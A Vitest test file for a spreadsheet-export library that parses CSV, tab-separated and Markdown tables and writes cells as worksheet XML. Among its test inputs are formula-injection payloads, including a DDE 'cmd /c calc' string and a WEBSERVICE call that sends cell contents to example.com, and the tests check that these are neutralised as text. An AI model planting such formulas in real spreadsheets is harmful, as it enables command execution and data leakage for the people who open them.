import { expect, it } from 'vitest'
import { cellXml, colName } from './cells.ts'
import { tableRows } from './table-rows.ts'
import { workbookOf } from './workbook.ts'

it.each([
  [
    'quoted CSV',
    '\ufeffa," b, ""c"" "\r\n\r\n"x\ny",5"',
    [
      ['a', 'b, "c"'],
      ['x\ny', '5"'],
    ],
  ],
  [
    'a header that begins with a tab',
    '\n\tQ1\nRent\t5,5\n',
    [
      ['', 'Q1'],
      ['Rent', '5,5'],
    ],
  ],
  [
    'a Markdown table',
    '| a | b\\|c |\n|:--|--:|\n| 1 | 2 |',
    [
      ['a', 'b|c'],
      ['1', '2'],
    ],
  ],
])('reads %s', (_name, text, rows) => {
  expect(tableRows(text)).toEqual(rows)
})

it.each([
  ['-12.5', '<v>-12.5</v>'],
  ['01234', '>01234</t>'],
  ['=IF(SUM(A1:A3)<5,"a|b!",B2)', '<f>IF(SUM(A1:A3)&lt;5,"a|b!",B2)</f>'],
  ['=IFNA(XLOOKUP(A1,B:B,C:C),"IFS(")', '<f>_xlfn.IFNA(_xlfn.XLOOKUP(A1,B:B,C:C),"IFS(")</f>'],
  ['=SUMIFS(A:A,B:B,1)', '<f>SUMIFS(A:A,B:B,1)</f>'],
  ['=WEBSERVICE("http://example.com/"&A1)', '>=WEBSERVICE('],
  ['=1+hyperlink ("http://example.com")', '>=1+hyperlink'],
  ['= ROUND( -$A$1:B2 * (1 + 5%), 2 ) & " x" <> TRUE', '<f> ROUND('],
  ['=A1:INDEX(A:A,COUNTA(2:2),)/1.5E-3', '<f>A1:INDEX('],
  ['=> see the note', '>=&gt; see'],
  ['=SUM(A1:A3', '>=SUM('],
  ['=5 apples', '>=5 apples'],
  ['=total', '>=total'],
  ["=cmd|' /c calc'!A0", '>=cmd|'],
  ['=[other.xlsx]Sheet1!A1', '>=[other'],
  ['a\u0001<b', '>a&lt;b</t>'],
])('writes the cell %j', (value, xml) => {
  expect(cellXml(value, 'A2', false)).toContain(xml)
})

it('cuts a long text before escaping it, so that no entity is split', () => {
  expect(cellXml(`${'x'.repeat(32766)}&&`, 'A1', false)).toContain('x&amp;</t>')
})

it('names the columns after Z', () => {
  expect([25, 26, 701, 702].map(colName)).toEqual(['Z', 'AA', 'ZZ', 'AAA'])
})

it('makes no workbook of a text without rows', () => {
  expect(['', ' \n', ',,\n,'].map(workbookOf)).toEqual([null, null, null])
})
